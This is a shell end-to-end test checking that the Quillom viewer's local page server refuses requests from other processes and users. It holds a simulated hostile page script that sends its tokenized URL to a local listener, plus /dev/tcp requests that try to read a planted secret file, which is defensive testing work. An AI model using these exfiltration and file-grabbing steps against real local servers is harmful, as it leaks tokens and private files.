#!/usr/bin/env bash
# End to end: the page server answers the viewer's own engine and nothing else
# on the machine. The viewer shows a page whose script sends its own address
# to a listener, as a hostile page would. With that address, token and all, a
# process of another user and a process of the same user outside the viewer
# each ask for a file beside the page and get nothing, while the page goes on
# loading the files beside it through the engine.
set -euo pipefail

binary=$(realpath "${1:?usage: run-page-server.sh path/to/quillom}")

if [ "$(id -u)" -ne 0 ] || ! command -v setpriv >/dev/null || ! command -v python3 >/dev/null; then
    echo "SKIP: needs root, setpriv and python3 to act as another user and as a listener"
    exit 77
fi

if [ -z "${QUILLOM_E2E_INNER:-}" ]; then
    export QUILLOM_E2E_INNER=1
    exec xvfb-run -a -s "-screen 0 1280x800x24" "$0" "$@"
fi

work=$(mktemp -d)
trap 'kill $(jobs -p) 2>/dev/null || true; rm -rf "$work"' EXIT
mkdir -p "$work/home" "$work/launch"
secret="SECRET-$RANDOM$RANDOM"
printf '%s' "$secret" >"$work/home/secret.txt"
convert -size 64x64 xc:'#ff00ff' "$work/home/first.png"
convert -size 64x64 xc:'#00ffff' "$work/home/second.png"

# The listener: writes the first line of every request it gets.
python3 - "$work/leaked" <<'EOF' &
import os, socket, sys
server = socket.socket()
server.bind(("127.0.0.1", 0))
server.listen(16)
with open(sys.argv[1] + ".tmp", "w") as f:
    f.write(str(server.getsockname()[1]))
os.rename(sys.argv[1] + ".tmp", sys.argv[1] + ".port")
while True:
    client, _ = server.accept()
    client.settimeout(5)
    data = b""
    try:
        while b"\r\n\r\n" not in data:
            chunk = client.recv(4096)
            if not chunk:
                break
            data += chunk
    except OSError:
        pass
    with open(sys.argv[1], "a") as f:
        f.write(data.split(b"\r\n", 1)[0].decode("latin-1") + "\n")
    client.sendall(b"HTTP/1.1 204 No Content\r\nConnection: close\r\n\r\n")
    client.close()
EOF
for _ in $(seq 100); do
    [ -e "$work/leaked.port" ] && break
    sleep 0.1
done
listener=$(cat "$work/leaked.port")

# The page fills the area with the picture beside it; a click shows the other.
cat >"$work/home/page.html" <<EOF
<!DOCTYPE html><html><head><meta charset="utf-8"></head>
<body style="margin:0">
<img id="shown" src="first.png" style="position:fixed;left:0;top:0;width:100vw;height:100vh">
<script>
new Image().src = 'http://127.0.0.1:$listener/leak?' + encodeURIComponent(location.href);
document.addEventListener('click', function () {
  document.getElementById('shown').src = 'second.png';
});
</script>
</body></html>
EOF

openbox >/dev/null 2>&1 &
for _ in $(seq 50); do
    xprop -root _NET_SUPPORTING_WM_CHECK 2>/dev/null | grep -q 'window id' && break
    sleep 0.1
done

(cd "$work/launch" && HOME="$work/home" LANG=ru_RU.UTF-8 LC_ALL=ru_RU.UTF-8 QT_QPA_PLATFORM=xcb exec "$binary" "$work/home/page.html" >"$work/log" 2>&1) &

fail() {
    echo "FAIL: $*" >&2
    import -window root "$work/fail.png" 2>/dev/null && cp "$work/fail.png" "${E2E_ARTIFACTS:-/tmp}/quillom-e2e-pageserver-fail.png" || true
    cat "$work/log" >&2 || true
    exit 1
}

window=$(timeout 20 xdotool search --sync --onlyvisible --name '^Quillom 1\.0$' | head -n1) ||
    fail "the window 'Quillom 1.0' did not appear"
for _ in $(seq 50); do
    state=$(xprop -id "$window" _NET_WM_STATE 2>/dev/null || true)
    [[ $state == *MAXIMIZED_VERT* && $state == *MAXIMIZED_HORZ* ]] && break
    sleep 0.1
done
eval "$(xdotool getwindowgeometry --shell "$window")"
cx=$((X + 233 + (WIDTH - 233) / 2))
cy=$((Y + HEIGHT / 2))
is_magenta() { [[ $1 == "srgb(255,0,255)" || $1 == "magenta" || $1 == "fuchsia" ]]; }
is_cyan() { [[ $1 == "srgb(0,255,255)" || $1 == "cyan" || $1 == "aqua" ]]; }
area_shows() {
    for _ in $(seq 100); do
        import -window root "$work/shot.png"
        pixel=$(convert "$work/shot.png" -format "%[pixel:p{$cx,$cy}]" info:)
        "$1" "$pixel" && return 0
        sleep 0.3
    done
    return 1
}

area_shows is_magenta || fail "the page's picture is not shown (pixel at $cx,$cy is $pixel)"
echo "ok: the engine is served the page and the picture beside it"

for _ in $(seq 100); do
    grep -q '^GET /leak?' "$work/leaked" 2>/dev/null && break
    sleep 0.1
done
leaked=$(grep -m1 '^GET /leak?' "$work/leaked" 2>/dev/null | cut -d' ' -f2) ||
    fail "the page's script sent no address to the listener"
page=$(python3 -c 'import sys, urllib.parse; print(urllib.parse.unquote(sys.argv[1].split("?", 1)[1]))' "$leaked")
[[ $page =~ ^http://127\.0\.0\.1:([0-9]+)(/[0-9a-f]{32}/.*/)page\.html$ ]] || fail "the page's address is $page"
port=${BASH_REMATCH[1]}
path="${BASH_REMATCH[2]}secret.txt"
echo "ok: the page's script told its address to a listener"

# Asks for the file beside the page as the given command runs; leaves what came
# back in $got, and fails if the connection itself was not made.
ask() {
    local out
    out=$("$@" bash -c '
        trap "" PIPE
        exec 3<>"/dev/tcp/127.0.0.1/$1" || exit 3
        printf "GET %s HTTP/1.1\r\nHost: 127.0.0.1:%s\r\n\r\n" "$2" "$1" >&3 2>/dev/null
        echo connected
        cat <&3 2>/dev/null || true' ask "$port" "$path") || fail "could not connect to the page server as: $*"
    [[ $out == connected* ]] || fail "could not connect to the page server as: $*"
    got=${out#connected}
}
ask setpriv --reuid=nobody --regid=nogroup --clear-groups
[[ $got != *"$secret"* && $got != *HTTP/* ]] || fail "another user was answered: $got"
echo "ok: a process of another user with the page's address gets nothing"
ask env
[[ $got != *"$secret"* && $got != *HTTP/* ]] || fail "a process outside the viewer was answered: $got"
echo "ok: a process of the same user outside the viewer gets nothing"

# The same server still serves the engine: a click loads the other picture.
xdotool mousemove "$cx" "$cy" click 1
area_shows is_cyan || fail "the page's second picture is not shown after a click (pixel at $cx,$cy is $pixel)"
echo "ok: the engine is still served from the same address"
echo "1 passed, 0 failed"
